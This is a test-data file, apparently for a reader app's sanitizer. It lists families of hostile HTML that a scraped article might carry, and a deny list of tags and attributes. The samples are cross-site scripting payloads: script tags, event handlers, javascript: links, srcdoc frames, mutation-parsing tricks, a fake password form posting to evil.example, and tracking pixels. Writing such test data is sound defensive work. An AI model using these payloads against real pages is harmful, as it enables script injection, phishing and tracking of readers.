// Test data shared by the item screen's component test and its browser test: hostile markup a
// scraped article body may carry. Every snippet tries to set `window.__tm` or to reach a host
// under .example; a safe reader lets neither happen.

/**
 * One row per family of hostile markup. After the item screen has drawn each, nothing of it may be
 * able to run code, load a page, submit a form, restyle the app or track the reader beyond pictures.
 */
export const HOSTILE_SNIPPETS: [family: string, html: string][] = [
  [
    'script tags',
    '<script>window.__tm=1</script><SCRIPT SRC=https://evil.example/x.js></SCRIPT><script type="module">window.__tm=1</script>',
  ],
  [
    'script in disguise',
    '<scr<script>ipt>window.__tm=1</scr</script>ipt><<script>window.__tm=1//<</script><svg><script>window.__tm=1</script></svg>',
  ],
  [
    'event handlers',
    '<p onclick="window.__tm=1" onmouseover="window.__tm=1">a</p><body onload="window.__tm=1"><details open ontoggle="window.__tm=1">b</details>',
  ],
  [
    'javascript: in links',
    '<a href="javascript:window.__tm=1">a</a><a href=" JaVaScRiPt:window.__tm=1">b</a><a href="java&#x09;script:window.__tm=1">c</a><a href="vbscript:msgbox(1)">d</a>',
  ],
  [
    'data: addresses',
    '<a href="data:text/html,<script>window.__tm=1</script>">a</a><img src="data:image/svg+xml,<svg onload=window.__tm=1>">',
  ],
  [
    'images',
    '<img src=x onerror="window.__tm=1"><img src="javascript:window.__tm=1"><img/src="x"/onerror=window.__tm=1>',
  ],
  [
    'svg',
    '<svg onload="window.__tm=1"><a xlink:href="javascript:window.__tm=1"><text>x</text></a><image href="https://t.example/p.png"/><animate onbegin="window.__tm=1"/></svg>',
  ],
  [
    'srcdoc and frames',
    '<iframe srcdoc="<script>window.__tm=1</script>"></iframe><iframe src="https://evil.example/"></iframe><frameset><frame src="https://evil.example/"></frameset>',
  ],
  [
    'meta refresh and base',
    '<meta http-equiv="refresh" content="0;url=javascript:window.__tm=1"><base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/s.css">',
  ],
  [
    'objects and embeds',
    '<object data="https://evil.example/x.swf">o</object><embed src="https://evil.example/x.swf"><applet code="X">a</applet>',
  ],
  [
    'forms',
    '<form action="https://evil.example/"><input name="clave" type="password"><button formaction="javascript:window.__tm=1">Enviar</button><select><option>x</option></select><textarea>t</textarea></form>',
  ],
  [
    'CSS expressions and escaping styles',
    '<div style="width:expression(window.__tm=1);position:fixed;inset:0;z-index:9999;background:url(https://t.example/p)">x</div><style>@import "https://evil.example/s.css"; body{display:none}</style><p class="visually-hidden tm-button" id="app">y</p>',
  ],
  [
    'remote media and tracking',
    '<video src="https://t.example/v.mp4" poster="https://t.example/p.png" autoplay></video><audio src="https://t.example/a.mp3" autoplay></audio><picture><source srcset="https://t.example/a.webp"><img src="https://i.example/a.jpg" srcset="https://t.example/b.jpg 2x"></picture><a href="https://ok.example/" ping="https://t.example/ping">p</a>',
  ],
  [
    'templates and mutation tricks',
    '<template><img src=x onerror=window.__tm=1></template><noscript><p title="</noscript><img src=x onerror=window.__tm=1>"></noscript><math><mtext><table><mglyph><style><img src=x onerror=window.__tm=1>',
  ],
  [
    'broken markup',
    '<p>sin cerrar <a href="https://ok.example/" onclick="window.__tm=1">enlace <img src="x" onerror="window.__tm=1"',
  ],
]

/** Elements none of which may survive in a sanitised body. */
export const DANGEROUS_TAGS =
  'script, iframe, frame, frameset, object, embed, applet, form, input, button, select, textarea, style, link, meta, base, svg, math, template, video, audio, source, picture, noscript'

/** Attributes none of which may survive: they run code, load things, restyle or clobber the page. */
export const DANGEROUS_ATTRIBUTES = [
  'style',
  'class',
  'id',
  'name',
  'srcdoc',
  'srcset',
  'formaction',
  'action',
  'ping',
  'poster',
  'background',
  'xlink:href',
]
